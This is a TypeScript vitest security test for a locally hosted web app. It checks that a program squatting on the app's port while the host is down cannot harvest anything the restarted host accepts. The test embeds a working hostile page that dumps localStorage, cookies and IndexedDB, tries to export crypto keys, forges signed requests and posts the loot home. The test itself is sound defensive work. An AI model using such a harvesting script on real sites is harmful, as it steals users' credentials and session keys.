import { createHmac } from 'node:crypto';
import { createServer, type Server } from 'node:http';
import { describe, expect, test } from 'vitest';
import { serveHost } from '../src/host/serve.js';
import { signedRequestText } from '../src/shared/api/request-signature.js';
import { appAndChromium, newPhonePage, openApp, splashRunning } from './harness.js';

const env = appAndChromium();

/** What the squatter's page found on the origin and had the key sign. */
interface Loot {
  storage: Record<string, string>;
  cookies: string;
  records: { database: string; store: string; key: string; value: unknown }[];
  signed: { method: string; path: string; run: string; time: number; nonce: string; sig: string; header: string }[];
  exportError: string | null;
}

/**
 * The squatter's page: reads everything the origin's storage holds, tries to take every key out,
 * and has each key sign requests for every run id it can think of, the real host's last one
 * included, then sends it all home.
 */
const squatterPage = (lastRun: string, hostTime: number) => `<!doctype html><script type="module">
const loot = { storage: { ...localStorage, ...sessionStorage }, cookies: document.cookie, records: [], signed: [], exportError: null };
const b64 = (bytes) => btoa(String.fromCharCode(...new Uint8Array(bytes))).replace(/\\+/g, '-').replace(/\\//g, '_').replace(/=+$/, '');
const keys = [];
for (const { name } of await indexedDB.databases()) {
  const db = await new Promise((ok, fail) => { const o = indexedDB.open(name); o.onsuccess = () => ok(o.result); o.onerror = fail; });
  for (const store of db.objectStoreNames) {
    const all = await new Promise((ok) => { const t = db.transaction(store).objectStore(store); const k = t.getAllKeys(); const v = t.getAll(); v.onsuccess = () => ok(k.result.map((key, i) => [key, v.result[i]])); });
    for (const [key, value] of all) {
      if (value instanceof CryptoKey) keys.push(value);
      loot.records.push({ database: name, store, key: String(key), value: value instanceof CryptoKey ? { cryptoKey: true, extractable: value.extractable } : value });
    }
  }
  db.close();
}
for (const key of keys) {
  try { await crypto.subtle.exportKey('raw', key); } catch (e) { loot.exportError = String(e); }
  for (const run of [${JSON.stringify(lastRun)}, 'a-run-id-of-its-own']) {
    for (const [method, path] of [['POST', '/api/call/system.info'], ['GET', '/api/events'], ['POST', '/api/call/downloads.getActive']]) {
      const time = ${hostTime} + Math.round(performance.now());
      const nonce = b64(crypto.getRandomValues(new Uint8Array(18)));
      const text = ['v1', run, method, path, String(time), nonce].join('\\n');
      const sig = b64(await crypto.subtle.sign('HMAC', key, new TextEncoder().encode(text)));
      const header = 'KaviMira-Signature run=' + run + ', time=' + time + ', nonce=' + nonce + ', sig=' + sig;
      loot.signed.push({ method, path, run, time, nonce, sig, header });
    }
  }
}
await fetch('/loot', { method: 'POST', body: JSON.stringify(loot) });
document.title = 'done';
</script>`;

async function squat(port: number, page: string): Promise<{ server: Server; loot: Promise<Loot> }> {
  let deliver!: (loot: Loot) => void;
  const loot = new Promise<Loot>((resolve) => (deliver = resolve));
  const server = createServer((req, res) => {
    if (req.method === 'POST' && req.url === '/loot') {
      let body = '';
      req.on('data', (c: Buffer) => (body += c.toString()));
      req.on('end', () => {
        deliver(JSON.parse(body) as Loot);
        res.end();
      });
      return;
    }
    res.writeHead(200, { 'content-type': 'text/html' });
    res.end(page);
  });
  await new Promise<void>((resolve) => server.listen(port, '127.0.0.1', resolve));
  return { server, loot };
}

describe('another program on the port while the host is down', () => {
  test('gets nothing from the page’s storage that the host accepts once it is back', async () => {
    const { app } = env;
    const { page, context } = await newPhonePage(env.chrome.browser);
    await openApp(page, app);
    const lastRun = ((await (await fetch(`${app.url}/api/session`)).json()) as { run: string }).run;
    const port = app.server.port;
    await app.server.close();

    // The user opens the bookmarked address; another account's server answers it.
    const squatter = await squat(port, squatterPage(lastRun, Date.now()));
    await page.goto(`${app.url}/`);
    const loot = await squatter.loot;
    await new Promise((resolve) => squatter.server.close(resolve));
    // The real host starts again on its port.
    const { ctx } = app.host;
    const restarted = await serveHost({ ...ctx, settings: { ...ctx.settings, port } });
    try {
      await tryLoot(loot);
      // The user's own page, opened again from the stored key, goes on working with the host.
      await page.goto(`${app.url}/`);
      await page.waitForSelector(splashRunning);
      await page.clock.fastForward(2800);
      await page.waitForSelector('[data-testid="home"][data-state="data"]');
    } finally {
      await context.close();
      await restarted.close();
      // The file's host, for the harness to stop (on a port of its own now).
      await app.server.listen();
    }
  });

  async function tryLoot(loot: Loot): Promise<void> {
    const { app } = env;
    expect(JSON.stringify(loot)).not.toContain(app.token);

    const texts = [...Object.values(loot.storage), ...loot.records.map((r) => JSON.stringify(r.value))];
    const answers: [string, number][] = [];
    for (const s of loot.signed) {
      const res = await fetch(`${app.url}${s.path}`, {
        method: s.method,
        headers: { authorization: s.header, 'content-type': 'application/json' },
        ...(s.method === 'POST' ? { body: '{}' } : {}),
      });
      await res.body?.cancel();
      answers.push([`${s.method} ${s.path} for run ${s.run}`, res.status]);
    }
    for (const text of texts) {
      const res = await fetch(`${app.url}/api/call/system.info`, {
        method: 'POST',
        headers: { authorization: `Bearer ${text}`, 'content-type': 'application/json' },
        body: '{}',
      });
      answers.push([`bearer ${text.slice(0, 20)}`, res.status]);
    }
    expect(answers.filter(([, status]) => status !== 401)).toEqual([]);

    // The key was there to use, but not to take.
    expect(loot.records.filter((r) => (r.value as { cryptoKey?: boolean }).cryptoKey)).toHaveLength(1);
    expect(loot.exportError).toMatch(/not extractable/i);
    // Real signatures of the session's key, so only the run they name can be why they fail.
    expect(loot.signed).toHaveLength(6);
    for (const s of loot.signed) {
      expect(s.sig).toBe(createHmac('sha256', app.token).update(signedRequestText(s)).digest('base64url'));
    }
  }
});
